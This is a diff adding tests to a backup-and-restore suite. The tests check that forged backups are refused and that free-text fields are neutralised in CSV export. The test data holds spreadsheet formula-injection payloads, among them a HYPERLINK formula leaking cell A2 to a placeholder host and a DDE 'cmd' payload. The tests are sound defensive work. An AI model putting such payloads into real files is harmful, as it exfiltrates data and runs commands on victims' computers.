@@ -305,4 +305,82 @@ describe('backup and restore', () => {
     await expect(MeusDadosService.restaurar(aberta.dados)).rejects.toThrow(/Valor de resposta/);
     expect(await impressao(b.conexao)).toBe(antes);
   });
+
+  describe('a crafted backup, sealed with the right password', () => {
+    /** The genuine backup's records changed by `mudar`, sealed again for Ana's account. */
+    const forjada = async (mudar: (dados: CopiaAberta['dados']) => void) => {
+      const { dados } = (await MeusDadosService.abrir(copia, SENHA)) as CopiaAberta;
+      mudar(dados);
+      const json = new TextEncoder().encode(JSON.stringify(dados));
+      return selarCopia(json, SENHA, await contaUuid(a, ANA), 100_000);
+    };
+    const resposta = (dados: CopiaAberta['dados'], i: number) =>
+      dados.checkins[1]!.questionario!.respostas[i]!;
+
+    it.each<[string, (dados: CopiaAberta['dados']) => void]>([
+      [
+        'an answer label that is a formula',
+        (d) =>
+          void (resposta(d, 0).rotulo_resposta = '=HYPERLINK("http://x.example/?d="&A2,"clique")'),
+      ],
+      [
+        'a question text of its own',
+        (d) => void (resposta(d, 3).pergunta_texto = 'Outra pergunta?'),
+      ],
+      // "Muito bom" is Q01's label, but for 100, not for 0.
+      ['the label of another value', (d) => void (resposta(d, 11).rotulo_resposta = 'Muito bom')],
+      [
+        "another question's label",
+        (d) => void (resposta(d, 0).rotulo_resposta = 'Totalmente descansado(a)'),
+      ],
+      [
+        'a questionnaire version no release wrote',
+        (d) => void (d.checkins[1]!.questionario!.versao_questionario = 2),
+      ],
+    ])('refuses %s as damage and writes nothing', async (_caso, mudar) => {
+      const arquivo = await forjada(mudar);
+      const b = await aparelhoNovo(await contaUuid(a, ANA));
+      const antes = await impressao(b.conexao);
+      expect(await MeusDadosService.conferir(arquivo)).toBeNull();
+      expect(await MeusDadosService.abrir(arquivo, SENHA)).toBe(RecusaCopia.senhaOuDano);
+      expect(await impressao(b.conexao)).toBe(antes);
+    });
+
+    it('restores free texts as they are, and the export then defuses them', async () => {
+      const formulas = [
+        '=HYPERLINK("http://x.example/?d="&A2,"clique")',
+        "+1+cmd|' /C calc'!A0",
+        '-2+3',
+        '@SUM(A1)',
+        '\t=1',
+        '\r=1',
+      ];
+      const arquivo = await forjada((d) => {
+        d.checkins[0]!.sentimento = formulas[0]!;
+        d.checkins[0]!.emoji = formulas[1]!;
+        d.checkins[1]!.sentimento = formulas[2]!;
+        d.checkins[1]!.emoji = formulas[3]!;
+        d.checkins[2]!.sentimento = formulas[4]!;
+        d.checkins[2]!.emoji = formulas[5]!;
+      });
+      const b = await aparelhoNovo(await contaUuid(a, ANA));
+      const aberta = (await MeusDadosService.abrir(arquivo, SENHA)) as CopiaAberta;
+      await MeusDadosService.restaurar(aberta.dados);
+      await MeusDadosService.exportar();
+      const arquivos = unzipSync(b.env.shared.at(-1)!.bytes);
+      const linhas = decodificar(arquivos['checkins.csv']!).slice(1).split('\r\n').slice(1, 4);
+      // Data e hora; four percentages; Sentimento; Emoji: numbers and dates as they are.
+      expect(
+        linhas.map((l) => l.match(/^(\d\d\/\d\d\/\d{4} \d\d:\d\d);([\d,]+;){4}/)?.[1]),
+      ).not.toContain(undefined);
+      expect(linhas.map((l) => l.split(';').slice(5, 7).join(';'))).toEqual([
+        `"'=HYPERLINK(""http://x.example/?d=""&A2,""clique"")";'+1+cmd|' /C calc'!A0`,
+        "'-2+3;'@SUM(A1)",
+        `'\t=1;"'\r=1"`,
+      ]);
+      // The JSON keeps every text exactly.
+      const json = JSON.parse(decodificar(arquivos['dados.json']!)) as CopiaAberta['dados'];
+      expect(json.checkins.flatMap((c) => [c.sentimento, c.emoji])).toEqual(formulas);
+    });
+  });
 });
